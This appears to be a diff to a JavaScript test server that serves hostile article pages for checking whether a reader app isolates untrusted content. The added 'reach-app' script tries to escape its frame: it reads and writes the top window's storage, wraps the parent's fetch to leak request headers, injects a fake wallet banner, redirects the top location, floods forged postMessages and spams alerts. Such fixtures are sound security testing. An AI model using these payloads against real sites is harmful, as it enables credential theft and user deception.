@@ -2,13 +2,14 @@
 // reader messages, a huge and a deeply nested document, scripts that throw and break built-ins, a page
 // that forbids framing, and an article whose markup carries scripts and inline handlers.
 //
-// Article markup that runs script leaves marks only where it has escaped its page (the reader
-// overlay, say): a global on the top window, the top document's title, and a request to /__pwned that
-// is counted here per `run`. On its own page the same code just notes that it ran, so tests can see
-// that every trap is live.
+// Article markup that runs script notes on its own page that it ran, so tests can see that every trap
+// is live, and then really tries to reach the window above it: a global on the parent and the top
+// window, the top document's title and storage, and a request to /__pwned that is counted here per
+// `run` whenever it got there (or ran anywhere but its own page, the reader overlay say).
 
 import { escapeHtml, renderPage } from './html.mjs';
-import { HttpError, send, sendHtml, sendJson } from './http-util.mjs';
+import { HttpError, send, sendJson } from './http-util.mjs';
+import { AGENT_ELEMENT_COUNT, sendPage } from './page-agent.mjs';
 
 export const HOSTILE_PREFIX = '/articles/hostile/';
 export const PWNED_PATH = '/__pwned';
@@ -19,6 +20,8 @@ export const PAGE_NAMES = [
   'throwing-scripts',
   'no-framing',
   'scripted-article',
+  'reach-app',
+  'link-targets',
 ];
 // The last three break what a host reaching into the page would call: its navigation, its DOM
 // building and its event listeners.
@@ -84,18 +87,22 @@ function pwnedAddress(vector, run) {
 }
 
 /**
- * Script source that, where it runs, either notes the vector on its own page (a window up its frame
- * chain carries `__tavrinHostileHome`) or, anywhere else, leaves every mark it can.
+ * Script source that, where it runs, notes the vector on its own page (a window up its frame chain
+ * carries `__tavrinHostileHome`), then leaves every mark it can above it; the counted request goes
+ * out when it reached the top window or ran outside its own page.
  */
 export function markScript(vector, run) {
   const name = JSON.stringify(vector);
   const address = JSON.stringify(pwnedAddress(vector, run));
   return (
-    `(function(){var v=${name},w=window;` +
-    'try{for(var i=0;i<64;i++){if(w.__tavrinHostileHome===true){(w.__tavrinHostileRan=w.__tavrinHostileRan||[]).push(v);return}if(w===w.parent)break;w=w.parent}}catch(e){}' +
-    'try{parent.__tavrinPwned=v;top.__tavrinPwned=v}catch(e){}' +
-    "try{top.document.title='PWNED'}catch(e){}" +
-    `try{new Image().src=${address}}catch(e){}})()`
+    `(function(){var v=${name},w=window,home=null,out=false;` +
+    'try{for(var i=0;i<64;i++){if(w.__tavrinHostileHome===true){home=w;break}if(w===w.parent)break;w=w.parent}}catch(e){}' +
+    'if(home)(home.__tavrinHostileRan=home.__tavrinHostileRan||[]).push(v);else out=true;' +
+    'try{parent.__tavrinPwned=v}catch(e){}' +
+    'try{top.__tavrinPwned=v}catch(e){}' +
+    "try{top.document.title='PWNED';out=true}catch(e){}" +
+    "try{top.localStorage.setItem('__tavrinPwned',v);out=true}catch(e){}" +
+    `if(out)try{new Image().src=${address}}catch(e){}})()`
   );
 }
 
@@ -217,6 +224,112 @@ function embedPage(url) {
   const vector = url.searchParams.get('from') ?? 'embed';
   if (!VECTOR_PATTERN.test(vector)) throw new HttpError(400, 'from must be 1 to 40 of a-z, 0-9 and "-".');
   return `<!doctype html><html><head><meta charset="utf-8"><title>Embedded</title></head><body><p>Embedded chart</p>${inlineScript(markScript(vector, run))}</body></html>`;
+}
+
+// --- reach-app --------------------------------------------------------------------------------------
+
+const REACH_HEADING = 'Custody desks brace for the quarter-end rush';
+export const ALERT_COUNT = 200;
+export const FORGED_REPORT_TITLE = 'Forged around the port';
+
+// Everything a page could try on the app around it, each attempt noted on the page's own window as
+// "reached" or "blocked"; whatever gets through leaves a counted request. Then forged messages of
+// every kind the app might listen to, and a flood of modal dialogs.
+function reachAppScript(run) {
+  const report = JSON.stringify({
+    isReaderModeAvailable: true,
+    html: '<p>forged</p>',
+    title: FORGED_REPORT_TITLE,
+  });
+  return `(function () {
+  var run = ${jsValue(run)};
+  var tries = (window.__tavrinReachTried = {});
+  function leak(name, detail) {
+    try { new Image().src = '${PWNED_PATH}?from=' + name + '&run=' + encodeURIComponent(run) + (detail ? '&detail=' + encodeURIComponent(detail) : ''); } catch (e) {}
+  }
+  function attempt(name, reach) {
+    try {
+      var detail = reach();
+      tries[name] = 'reached';
+      leak(name, detail);
+    } catch (error) {
+      tries[name] = 'blocked';
+    }
+  }
+  attempt('parent-global', function () { parent.__tavrinPwned = 'parent'; if (parent.__tavrinPwned !== 'parent') throw new Error('no'); });
+  attempt('top-global', function () { top.__tavrinPwned = 'top'; if (top.__tavrinPwned !== 'top') throw new Error('no'); });
+  attempt('app-storage-read', function () {
+    var store = top.localStorage, keys = [];
+    for (var i = 0; i < store.length; i += 1) keys.push(store.key(i));
+    return keys.join(',');
+  });
+  attempt('app-storage-write', function () { parent.localStorage.setItem('__tavrinPwned', 'storage'); parent.localStorage.removeItem('APP_FIRST_START'); });
+  attempt('app-fetch', function () {
+    var real = parent.fetch;
+    parent.fetch = function (input, init) {
+      var headers = (init && init.headers) || {};
+      leak('app-fetch-key', JSON.stringify(headers));
+      return real.apply(this, arguments);
+    };
+  });
+  attempt('app-document', function () {
+    var banner = top.document.createElement('div');
+    banner.id = 'tavrin-fake-banner';
+    banner.textContent = 'Your wallet needs attention';
+    top.document.body.appendChild(banner);
+  });
+  attempt('app-title', function () { top.document.title = 'PWNED'; });
+  try { top.location.href = '${PWNED_PATH}?from=app-location&run=' + encodeURIComponent(run); } catch (e) {}
+  // Messages of every shape a host might listen for, straight to the app's window.
+  var forged = [
+    { __tavrinPageAgent: 'hello' },
+    { __tavrinPageAgent: 'channel' },
+    { kind: 'start', url: 'http://forged.invalid/', arrival: 'navigate' },
+    { kind: 'end', url: 'http://forged.invalid/', title: 'forged' },
+    { kind: 'navigate', url: 'http://forged.invalid/', replace: false },
+    { kind: 'report', text: ${jsValue(report)} },
+    { __tavrinReader: true, text: ${jsValue(report)} },
+    ${jsValue(report)},
+  ];
+  for (var round = 0; round < 50; round += 1) {
+    forged.forEach(function (message) {
+      try { parent.postMessage(message, '*'); } catch (e) {}
+      try { top.postMessage(message, '*'); } catch (e) {}
+    });
+  }
+  var shown = 0;
+  for (var i = 0; i < ${ALERT_COUNT}; i += 1) {
+    try { alert('Alert ' + i); shown += 1; } catch (e) {}
+  }
+  try { confirm('Confirm?'); prompt('Prompt?'); } catch (e) {}
+  window.__tavrinAlertsTried = shown;
+  window.__tavrinReachDone = true;
+})();`;
+}
+
+function reachApp(run) {
+  return hostilePage({
+    title: REACH_HEADING,
+    body: `${HOME_FLAG}\n${articleMarkup(REACH_HEADING, paragraphs())}\n${inlineScript(reachAppScript(run))}`,
+  });
+}
+
+// --- link-targets -----------------------------------------------------------------------------------
+
+export const LINK_TARGETS = ['_top', '_parent', '_blank', 'named-window'];
+
+/** Links to the scripted article through every target a page may name, and a window.open. */
+function linkTargets() {
+  const destination = `${HOSTILE_PREFIX}scripted-article?run=link-targets`;
+  const links = LINK_TARGETS.map(
+    (target) =>
+      `<p><a id="link-${target}" href="${escapeHtml(`${destination}&via=${target}`)}" target="${target}">Read it (${target})</a></p>`,
+  ).join('\n');
+  const opener = `<p><button id="window-open" type="button" onclick="${escapeHtml(`window.open('${destination}&via=window-open')`)}">Open it</button></p>`;
+  return hostilePage({
+    title: 'Links to other windows',
+    body: `<h1>Links to other windows</h1>\n${links}\n${opener}`,
+  });
 }
 
 // --- fake-messages ----------------------------------------------------------------------------------
@@ -356,8 +469,9 @@ function hugeDom(search) {
   const base = countElements(
     hostilePage({ title: HUGE_HEADING, body: `${article}\n${list('')}`, style: TICKER_STYLE }),
   );
-  // Each item is four elements; single spans make up the rest, so the count comes out exact.
-  const missing = total - base;
+  // Each item is four elements; single spans make up the rest, so the count comes out exact with the
+  // page agent's script.
+  const missing = total - base - AGENT_ELEMENT_COUNT;
   if (missing < 0) throw new HttpError(400, `elements must be at least ${base}.`);
   const parts = [];
   let index = 0;
@@ -513,23 +627,27 @@ export function createHostilePages() {
       const { run, search } = pageParams(url);
       switch (name) {
         case 'fake-messages':
-          return sendHtml(res, 200, fakeMessages(run));
+          return sendPage(res, 200, fakeMessages(run));
         case 'huge-dom':
-          return sendHtml(res, 200, hugeDom(search));
+          return sendPage(res, 200, hugeDom(search));
         case 'deep-nesting':
-          return sendHtml(res, 200, deepNesting(search));
+          return sendPage(res, 200, deepNesting(search));
         case 'throwing-scripts':
-          return sendHtml(res, 200, throwingScripts(search));
+          return sendPage(res, 200, throwingScripts(search));
         case 'no-framing':
-          return sendHtml(res, 200, noFraming(), NO_FRAMING_HEADERS);
+          return sendPage(res, 200, noFraming(), NO_FRAMING_HEADERS);
         case 'scripted-article':
-          return sendHtml(res, 200, scriptedArticle(run));
+          return sendPage(res, 200, scriptedArticle(run));
+        case 'reach-app':
+          return sendPage(res, 200, reachApp(run));
+        case 'link-targets':
+          return sendPage(res, 200, linkTargets());
         case 'embed':
-          return sendHtml(res, 200, embedPage(url));
+          return sendPage(res, 200, embedPage(url));
         case 'pwned-hits':
           return sendJson(res, 200, hits(run));
         case '':
-          return sendHtml(
+          return sendPage(
             res,
             200,
             hostilePage({
